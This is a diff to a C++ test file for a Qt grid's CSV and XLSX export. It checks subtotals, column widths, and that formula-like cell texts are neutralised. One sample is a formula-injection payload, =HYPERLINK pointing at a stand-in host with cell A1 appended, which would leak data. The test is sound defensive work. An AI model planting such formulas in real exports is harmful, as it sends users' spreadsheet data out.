@@ -7,6 +7,7 @@
 #include "grid/export/XlsxExport.h"
 
 #include <QJsonArray>
+#include <QJsonDocument>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
@@ -16,7 +17,8 @@ namespace {
 const QString kHostile = QStringLiteral("O\"Neil, 北京\n货运");
 
 // Two header rows (单据 spans two columns, 电话 and 日期 two rows), a hidden key column, rows
-// grouped by 到站 with subtotals and a grand total of 运费, and a hidden row (filtered out).
+// grouped by 到站 with subtotals and a grand total of 运费, and the row 隐藏 (广州, 99) hidden after
+// the grid built its sums, so the sums the grid shows still hold it.
 class GridExportTest : public ::testing::Test {
 protected:
     void SetUp() override
@@ -55,7 +57,9 @@ protected:
 }  // namespace
 
 // Shown rows and columns only; numbers in plain decimals whatever the column's pattern; texts
-// that merely look like numbers ("0571") kept; a quote, comma and line break quoted.
+// that merely look like numbers ("0571") kept; a quote, comma and line break quoted. Subtotal and
+// total rows are written as the grid shows them, never summed again from the shown rows: 广州小计
+// is 远东 0.2 + the hidden 隐藏 99 = 99.2, and 合计 is 1734.13 + 0.1 + 0.2 + 99 = 1833.43.
 TEST_F(GridExportTest, CsvHoldsTheShownRowsWithSubtotals)
 {
     const QByteArray expected = "\xEF\xBB\xBF"
@@ -67,6 +71,9 @@ TEST_F(GridExportTest, CsvHoldsTheShownRowsWithSubtotals)
                                 "远东,广州,021,0.2,\n"
                                 "广州小计,,,99.2,\n"
                                 "合计,,,1833.43,\n";
+    const int guangzhou = m_grid.FindRow(QStringLiteral("广州小计"), m_grid.FixedRows(), 0);
+    ASSERT_GE(guangzhou, 0);
+    ASSERT_EQ(m_grid.DisplayText(guangzhou, 3), QStringLiteral("99.20"));  // the screen shows the same sum
     const QString file = m_dir.filePath(QStringLiteral("out.csv"));
     QString error;
     ASSERT_TRUE(CsvExport::Write(GridExportSheet(m_grid), file, &error)) << error.toStdString();
@@ -84,6 +91,10 @@ TEST_F(GridExportTest, CsvWriteReportsAFolderThatDoesNotExist)
 
 TEST_F(GridExportTest, XlsxReadBackByAnIndependentReader)
 {
+    // Twips of the six grid columns; the hidden key column (600) is not written.
+    const int twips[] = {1500, 900, 1200, 1800, 1350, 600};
+    for (int col = 0; col < 6; ++col)
+        m_grid.SetColWidth(col, twips[col]);
     const QString file = m_dir.filePath(QStringLiteral("out.xlsx"));
     QString error;
     const ExportHeading heading{QStringLiteral("货物交接清单"), QStringLiteral("日期：2026-03-15"), {}};
@@ -132,6 +143,69 @@ TEST_F(GridExportTest, XlsxReadBackByAnIndependentReader)
         if (row.toInt() > 4)
             bordered << row;
     EXPECT_EQ(bordered, QVariantList({7, 9, 10}));
+
+    // Each column as wide as in the grid: 15 twips a pixel; a width of w characters is w × 7
+    // pixels (the digit width of the default font).
+    const QJsonArray widths = book.value(QStringLiteral("widths")).toArray();
+    ASSERT_EQ(widths.size(), 5);
+    for (int col = 0; col < 5; ++col)
+        EXPECT_EQ(qRound(widths.at(col).toDouble() * 7), twips[col] / 15) << "column " << col;
+}
+
+// Texts a spreadsheet program would take for a formula (a shipper named "=HYPERLINK(...)") stay
+// texts in both formats; the numbers of a number column, negative ones included, stay numbers.
+TEST(GridExportFormulaTest, FormulaLikeTextsStayTextsAndNumbersStayNumbers)
+{
+    GuiApplication();
+    const QString link = QStringLiteral("=HYPERLINK(\"http://x.example/?q=\"&A1,\"点我\")");
+    const QStringList rows[] = {
+        {QStringLiteral("托运人"), QStringLiteral("备注"), QStringLiteral("运费")},
+        {link, QStringLiteral("+86 138"), QStringLiteral("-12.5")},
+        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("-连字号"), QStringLiteral("12")},
+        {QStringLiteral("\t制表"), QStringLiteral("\r回车"), QStringLiteral("0")},
+        {QStringLiteral("华联 =1+1"), QStringLiteral("a-b"), QStringLiteral("-0.5")},
+        {QStringLiteral("-12.5"), QString(), QStringLiteral("1")},
+    };
+    GridModel grid;
+    grid.SetFixedCols(0);
+    grid.SetFixedRows(1);
+    grid.SetCols(3);
+    grid.SetRows(6);
+    for (int row = 0; row < 6; ++row)
+        for (int col = 0; col < 3; ++col)
+            grid.SetTextMatrix(row, col, rows[row][col]);
+    const GridExportSheet sheet(grid);
+    ASSERT_EQ(sheet.KindOf(2), GridExportSheet::ColumnKind::Number);
+
+    const QByteArray csv = "\xEF\xBB\xBF"
+                           "托运人,备注,运费\n"
+                           "\"'=HYPERLINK(\"\"http://x.example/?q=\"\"&A1,\"\"点我\"\")\",'+86 138,-12.5\n"
+                           "'@SUM(A1:A9),'-连字号,12\n"
+                           "'\t制表,\"'\r回车\",0\n"
+                           "华联 =1+1,a-b,-0.5\n"
+                           "'-12.5,,1\n";
+    EXPECT_EQ(CsvExport::Text(sheet).toStdString(), csv.toStdString());
+
+    QTemporaryDir dir;
+    const QString file = dir.filePath(QStringLiteral("formulas.xlsx"));
+    QString error;
+    ASSERT_TRUE(XlsxExport::Write(sheet, ExportHeading{QStringLiteral("应收款清单"), QString(), {}}, file, &error)) << error.toStdString();
+    const QJsonObject book = XlsxDump(file);
+    ASSERT_FALSE(book.contains(QStringLiteral("error"))) << book.value(QStringLiteral("error")).toString().toStdString();
+    // Title, subtitle and header rows, then the body rows: each filled cell as [type, value].
+    const QJsonArray sheetRows = book.value(QStringLiteral("rows")).toArray();
+    ASSERT_EQ(sheetRows.size(), 3 + 5);
+    for (int row = 1; row < 6; ++row) {
+        for (int col = 0; col < 3; ++col) {
+            const QString text = rows[row][col];
+            if (text.isEmpty())
+                continue;
+            const QJsonArray cell = sheetRows.at(2 + row).toArray().at(col).toArray();
+            const QJsonArray expected = col == 2 ? QJsonArray{QStringLiteral("n"), text.toDouble()} : QJsonArray{QStringLiteral("s"), text};
+            EXPECT_EQ(QJsonArray({cell.at(0), cell.at(1)}), expected)
+                << "row " << row << " col " << col << ": " << QJsonDocument(cell).toJson(QJsonDocument::Compact).toStdString();
+        }
+    }
 }
 
 // A column of no type is a number or date column only when every filled body cell is one.
